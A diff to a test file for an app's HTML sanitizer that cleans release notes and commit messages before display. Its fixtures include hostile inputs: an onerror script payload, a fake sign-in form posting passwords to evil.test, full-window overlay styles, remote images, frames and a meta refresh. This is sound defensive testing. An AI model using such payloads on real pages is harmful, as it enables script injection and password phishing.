@@ -5,7 +5,7 @@ import { describe, expect, it, vi } from 'vitest';
 import { mount } from '@vue/test-utils';
 import SanitizedHtml from '../../src/components/SanitizedHtml.vue';
 import { sanitize_html } from '../../src/components/sanitize_html';
-import { NO_NOTES_TEXT, render_update_notes } from '../../src/update/notes';
+import { NO_NOTES_TEXT, build_update_notes, render_update_notes } from '../../src/update/notes';
 
 const HOSTILE = [
   '<img src="x" onerror="window.__pwned = 1">',
@@ -31,24 +31,53 @@ describe('sanitize_html', () => {
     const box = document.createElement('div');
     box.innerHTML = html;
     expect_harmless(box);
-    expect(box.querySelector('img')).not.toBeNull();
     expect(box.textContent).toContain('点我');
     expect(box.querySelector('a[href="https://code.example.test/c/abc"]')?.textContent).toBe('查看此提交');
   });
-});
 
-describe('links in sanitised HTML', () => {
-  // The app has one window: every link asks for a new one, which the shell gives to the browser.
+  // Release notes keep their text and structure; nothing may restyle or cover the window, ask for a
+  // password, make the page fetch, or lead anywhere but a web page in the user's browser.
+  const OUT = 'target="_blank" rel="noopener noreferrer"';
   it.each([
-    ['a commit page', '<a href="https://code.example.test/c/abc">查看此提交</a>'],
-    ['a relative address', '<a href="/index.html">首页</a>'],
-    ['a link that named its own frame', '<a href="https://code.example.test/" target="_self">本窗口</a>'],
-  ])('%s opens outside the page', async (_name, html) => {
-    const box = document.createElement('div');
-    box.innerHTML = await sanitize_html(html);
-    const link = box.querySelector('a')!;
-    expect(link.getAttribute('target')).toBe('_blank');
-    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
+    ['a style sheet', '<style>.app-sidebar{display:none}</style><p>说明</p>', '<p>说明</p>'],
+    ['a style attribute', '<p style="position:fixed;inset:0;z-index:999">盖住</p>', '<p>盖住</p>'],
+    ["the app's own classes and ids", '<div class="update-backdrop" id="app"><p class="x">层</p></div>', '<p>层</p>'],
+    [
+      'a sign-in form',
+      '<form action="https://evil.test/collect"><input type="password" name="password"><button>登录</button></form>',
+      '登录',
+    ],
+    ['other fields', '<textarea>t</textarea><select><option>o</option></select>', 'to'],
+    ['a task list box', '<ul><li><input type="checkbox" checked disabled> 完成</li></ul>', '<ul><li> 完成</li></ul>'],
+    ['a remote image', '<p><img src="https://evil.test/p.png" alt="图">图后</p>', '<p>图后</p>'],
+    ['an inline image', '<img src="data:image/png;base64,iVBORw0KGgo=">', ''],
+    ['a video with a poster', '<video poster="https://evil.test/p.png"><source src="https://evil.test/v.mp4"></video>', ''],
+    [
+      'audio, frames and embeds',
+      '<audio src="https://evil.test/a"></audio><iframe src="https://evil.test"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">',
+      '',
+    ],
+    [
+      'a remote style sheet and a refresh',
+      '<link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test">',
+      '',
+    ],
+    ['svg', '<svg><a href="https://evil.test"><text>s</text></a></svg>', ''],
+    ['a web link', '<a href="http://code.example.test/">网</a>', `<a href="http://code.example.test/" ${OUT}>网</a>`],
+    ['a mail link', '<a href="mailto:a@example.test">信</a>', '<a>信</a>'],
+    ['a relative address', '<a href="/index.html" title="首页">首页</a>', '<a title="首页">首页</a>'],
+    [
+      'a link that named its own frame',
+      '<a href="https://code.example.test/" target="_self">本窗口</a>',
+      `<a href="https://code.example.test/" ${OUT}>本窗口</a>`,
+    ],
+    [
+      'headings, lists, emphasis, code and tables',
+      '<h2>新</h2><ol start="3"><li><strong>粗</strong><em>斜</em><del>删</del><code>x</code></li></ol><pre><code>y</code></pre><blockquote>引</blockquote><hr><table><thead><tr><th align="center">甲</th></tr></thead><tbody><tr><td align="right">乙</td></tr></tbody></table>',
+      '<h2>新</h2><ol start="3"><li><strong>粗</strong><em>斜</em><del>删</del><code>x</code></li></ol><pre><code>y</code></pre><blockquote>引</blockquote><hr><table><thead><tr><th align="center">甲</th></tr></thead><tbody><tr><td align="right">乙</td></tr></tbody></table>',
+    ],
+  ])('%s', async (_name, html, remains) => {
+    expect(await sanitize_html(html)).toBe(remains);
   });
 });
 
@@ -64,6 +93,19 @@ describe('render_update_notes', () => {
     expect(box.querySelector('p')?.innerHTML).toBe('第一行<br>第二行');
     expect(box.querySelector('del')?.textContent).toBe('旧的');
     expect(box.querySelector('a[href="https://code.example.test/c/abc"]')).not.toBeNull();
+  });
+
+  // Both sources of notes are outside input: the manifest's notes and the commit messages.
+  const PHISHING =
+    '<style>.sidebar{display:none}</style><div style="position:fixed;inset:0"><form action="https://evil.test/collect">' +
+    '<input type="password" name="password"></form></div>![远程](https://evil.test/p.png)<video poster="https://evil.test/v.png"></video>';
+  it.each([
+    ['a commit message', () => build_update_notes('0.7.16', { version: '0.7.18' }, async () => [{ sha: 'abc1234def', message: PHISHING, url: 'https://code.example.test/c/abc' }])],
+    ['the manifest notes', () => build_update_notes('0.7.16', { version: '0.7.18', body: PHISHING }, async () => [])],
+  ])('renders hostile notes from %s as harmless text', async (_name, notes) => {
+    const box = document.createElement('div');
+    box.innerHTML = await render_update_notes(await notes());
+    expect(box.querySelectorAll('style, form, input, img, video, [style], [class]')).toHaveLength(0);
   });
 
   it('shows the placeholder for empty notes', async () => {
